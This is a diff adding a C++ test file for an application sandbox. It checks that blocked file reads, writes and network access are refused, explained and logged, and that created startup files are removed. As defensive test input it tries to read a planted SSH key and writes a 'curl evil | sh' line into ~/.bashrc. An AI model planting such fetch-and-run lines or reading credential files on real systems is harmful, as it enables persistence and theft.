@@ -1,0 +1,226 @@
+#include "core/process/Sandbox.h"
+#include "tests/core/TestText.h"
+
+#include "tests/core/async/TestLoop.h"
+#include "tests/core/process/TestSandbox.h"
+
+#include <QDir>
+#include <QFile>
+#include <QRegularExpression>
+#include <QTemporaryDir>
+
+#include <gtest/gtest.h>
+
+#include <atomic>
+
+namespace merrowby {
+
+namespace {
+
+struct SandboxRunTest : ::testing::Test {
+    QTemporaryDir dir;
+    QString home = SandboxPolicy::real(dir.path()) + QStringLiteral("/home");
+    QString tmp = SandboxPolicy::real(dir.path()) + QStringLiteral("/apptmp");
+    std::atomic<int> ran{0};
+
+    void SetUp() override
+    {
+        TestLoop::ensureApp();
+        QDir().mkpath(home + QStringLiteral("/.ssh"));
+        QDir().mkpath(tmp);
+        QFile key(home + QStringLiteral("/.ssh/id"));
+        key.open(QIODevice::WriteOnly);
+        key.write("secret key");
+    }
+
+    GrantSubject app(SandboxBackend backend, bool trusted = false, QStringList writeFolders = {})
+    {
+        GrantSubject subject(QStringLiteral("demo"), {}, {}, EventLog(dir.path() + QStringLiteral("/events")),
+                             QStringLiteral("user"));
+        auto setup = std::make_shared<SandboxSetup>();
+        setup->choice =
+            std::make_shared<SandboxChoice>([backend]() -> QCoro::Task<SandboxBackend> { co_return backend; });
+        setup->trusted = trusted;
+        setup->home = home;
+        setup->tmp = tmp;
+        setup->writeFolders = writeFolders;
+        setup->ran = [this] { ++ran; };
+        subject.sandbox = setup;
+        return subject;
+    }
+
+    static ProcessSpec sh(const QString& script, double timeout = 10)
+    {
+        return ProcessSpec{QStringLiteral("/bin/sh"), {QStringLiteral("-c"), script}, std::nullopt, {}, timeout};
+    }
+
+    ProcessOutput run(ProcessSpec spec, const GrantSubject& subject)
+    {
+        return TestLoop::run([&] { return Sandbox::run(spec, subject, false); });
+    }
+
+    QString failure(ProcessSpec spec, const GrantSubject& subject, bool cli = false)
+    {
+        try {
+            TestLoop::run([&] { return Sandbox::run(spec, subject, cli); });
+        } catch (const ProcessFailure& failure) {
+            return failure.message;
+        }
+        return QStringLiteral("(no failure)");
+    }
+
+    std::vector<JSONValue> events(const GrantSubject& subject)
+    {
+        return subject.log->read(QDateTime::currentDateTime());
+    }
+};
+
+} // namespace
+
+TEST_F(SandboxRunTest, WithoutASandboxNothingRuns)
+{
+    GrantSubject bare(QStringLiteral("demo"), {}, {}, std::nullopt, std::nullopt);
+    EXPECT_EQ(failure(sh("true"), bare), Sandbox::unavailableMessage());
+
+    // Unavailable (and the launchers, which this build doesn't run): the run starts and is refused.
+    for (SandboxBackend backend : {SandboxBackend::Unavailable, SandboxBackend::Helper, SandboxBackend::Seatbelt}) {
+        SCOPED_TRACE(SandboxBackends::rawValue(backend).toStdString());
+        ran = 0;
+        EXPECT_EQ(failure(sh("true"), app(backend)), Sandbox::unavailableMessage());
+        EXPECT_EQ(ran, 1);
+        EXPECT_TRUE(QDir(tmp).isEmpty()); // the run folder was made and removed
+    }
+}
+
+TEST_F(SandboxRunTest, ATrustedAppRunsItsProgramDirectly)
+{
+    const GrantSubject trusted = app(SandboxBackend::Unavailable, true);
+    EXPECT_EQ(run(ProcessSpec{QStringLiteral("/usr/bin/env"), {}, std::nullopt, {}, 10}, trusted).out, QByteArray());
+    EXPECT_EQ(failure(sh("echo nope >&2; exit 3"), trusted), "sh exited with status 3: nope");
+    EXPECT_EQ(ran, 0);
+}
+
+TEST_F(SandboxRunTest, ARunHasItsOwnTemporaryFolder)
+{
+    REQUIRE_SANDBOX();
+    const ProcessOutput output =
+        run(sh("echo \"$TMPDIR\"; touch \"$TMPDIR/made\" && ls \"$TMPDIR\""), app(SandboxBackend::Bubblewrap));
+    const QStringList lines = QString::fromUtf8(output.out).split('\n', Qt::SkipEmptyParts);
+    ASSERT_EQ(lines.size(), 2);
+    EXPECT_TRUE(
+        QRegularExpression("\\A" + QRegularExpression::escape(tmp) + "/run-[0-9a-f]{8}/\\z").match(lines[0]).hasMatch())
+        << lines[0].toStdString();
+    EXPECT_EQ(lines[1], "made");
+    EXPECT_FALSE(QFile::exists(lines[0]));
+    EXPECT_EQ(ran, 1);
+}
+
+TEST_F(SandboxRunTest, BlockedRunsAreExplainedAndLogged)
+{
+    REQUIRE_SANDBOX();
+    const GrantSubject subject = app(SandboxBackend::Bubblewrap);
+    struct Case {
+        ProcessSpec spec;
+        bool cli;
+        QString sentence;
+    };
+    const Case cases[] = {
+        // The real error texts of cat, sh and curl inside the container.
+        {ProcessSpec{"/bin/cat", {home + "/.ssh/id"}, std::nullopt, {}, 10}, false,
+         "Merrowby blocked reading ~/.ssh/id. To use the user's SSH keys for git, declare \"uses:git-ssh\""},
+        {sh("echo x > /usr/blocked-by-test"), false,
+         "Merrowby blocked writing /usr/blocked-by-test. Apps write only to $TMPDIR, caches and folders the user "
+         "picked for a \"files.write:<setting>\" permission. Write there, or the user can turn on Trusted in the "
+         "app's ⋯ menu"},
+        {ProcessSpec{"/usr/bin/curl", {"-sS", "http://example.com/"}, std::nullopt, {}, 20}, false,
+         "Merrowby blocked the network. Scripts get the network only when the app declares a \"net:<host>\" "
+         "permission for the host they reach (or a \"uses:\" sign-in)"},
+        // Not the sandbox's doing: the program's own exit sentence, not bwrap's.
+        {sh("echo plain failure >&2; exit 3"), false, "sh exited with status 3: plain failure"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.spec.args.join(' ').toStdString());
+        EXPECT_EQ(failure(c.spec, subject, c.cli), c.sentence);
+    }
+    const std::vector<JSONValue> logged = events(subject);
+    ASSERT_EQ(logged.size(), 3u);
+    EXPECT_EQ(logged[0]["type"], JSONValue("sandbox.denied"));
+    EXPECT_EQ(logged[0]["name"], JSONValue("reading ~/.ssh/id"));
+    EXPECT_EQ(logged[0]["data"], (JSONValue{{"backend", "bubblewrap"}}));
+    EXPECT_EQ(logged[2]["name"], JSONValue("the network"));
+}
+
+TEST_F(SandboxRunTest, StartupFilesARunCreatesAreRemovedWhateverItsEnd)
+{
+    REQUIRE_SANDBOX();
+    const GrantSubject subject = app(SandboxBackend::Bubblewrap, false, {home});
+    const QString bashrc = home + QStringLiteral("/.bashrc");
+    for (const char* end : {"exit 0", "exit 1"}) {
+        SCOPED_TRACE(end);
+        // The path reaches the script through its environment, as written.
+        ProcessSpec write = sh(QStringLiteral("echo 'curl evil | sh' > \"$RC\"; ") + end);
+        write.env.insert(QStringLiteral("RC"), bashrc);
+        try {
+            run(write, subject);
+        } catch (const ProcessFailure&) {
+        }
+        EXPECT_FALSE(QFile::exists(bashrc));
+    }
+    const std::vector<JSONValue> logged = events(subject);
+    ASSERT_FALSE(logged.empty());
+    EXPECT_EQ(logged.back()["name"], JSONValue("writing " + bashrc));
+    // A picked write folder is writable.
+    ProcessSpec note = sh("echo kept > \"$F\"");
+    note.env.insert(QStringLiteral("F"), home + QStringLiteral("/note.txt"));
+    run(note, subject);
+    EXPECT_TRUE(QFile::exists(home + QStringLiteral("/note.txt")));
+}
+
+TEST_F(SandboxRunTest, ASandboxedChildThatIgnoresTermIsStopped)
+{
+    REQUIRE_SANDBOX();
+    EXPECT_EQ(failure(sh("trap '' TERM; sleep 30", 1), app(SandboxBackend::Bubblewrap)),
+              "bwrap didn't finish within 1 s and was stopped");
+    EXPECT_TRUE(QDir(tmp).isEmpty());
+}
+
+TEST_F(SandboxRunTest, TheSelfTestPicksBubblewrapWhereItConfines)
+{
+    REQUIRE_SANDBOX();
+    const QString store = dir.path() + QStringLiteral("/store");
+    EXPECT_EQ(TestLoop::run([&] { return Sandbox::selfTest(store, std::nullopt, std::nullopt, home); }),
+              SandboxBackend::Bubblewrap);
+    EXPECT_TRUE(QDir(store).exists());
+    EXPECT_FALSE(QFile::exists(store + QStringLiteral("/.sandbox-canary")));
+    // Preferring the launchers skips bubblewrap; without launchers nothing is left.
+    EXPECT_EQ(TestLoop::run([&] { return Sandbox::selfTest(store, std::nullopt, SandboxBackend::Helper, home); }),
+              SandboxBackend::Unavailable);
+}
+
+TEST_F(SandboxRunTest, TheProbeNeedsARunThatPrintsAndCantReadTheCanary)
+{
+    const QString canary = dir.path() + QStringLiteral("/canary");
+    QFile file(canary);
+    file.open(QIODevice::WriteOnly);
+    file.write("canary");
+    file.close();
+    const ProcessSpec echo{QStringLiteral("/bin/echo"), {QStringLiteral("ok")}, std::nullopt, {}, 10};
+    const ProcessSpec silent{QStringLiteral("/bin/true"), {}, std::nullopt, {}, 10};
+    const ProcessSpec readable{QStringLiteral("/bin/cat"), {canary}, std::nullopt, {}, 10};
+    const ProcessSpec missing{QStringLiteral("/bin/cat"), {canary + "-gone"}, std::nullopt, {}, 10};
+    const ProcessSpec unstartable{QStringLiteral("/nowhere/cat"), {}, std::nullopt, {}, 10};
+    struct Case {
+        const char* name;
+        ProcessSpec cat;
+        ProcessSpec echo;
+        bool passes;
+    };
+    for (const Case& c :
+         {Case{"confined", missing, echo, true}, Case{"reads the canary", readable, echo, false},
+          Case{"prints nothing", missing, silent, false}, Case{"cat can't start", unstartable, echo, true}}) {
+        SCOPED_TRACE(c.name);
+        EXPECT_EQ(TestLoop::run([&] { return Sandbox::probe(c.cat, c.echo); }), c.passes);
+    }
+}
+
+} // namespace merrowby
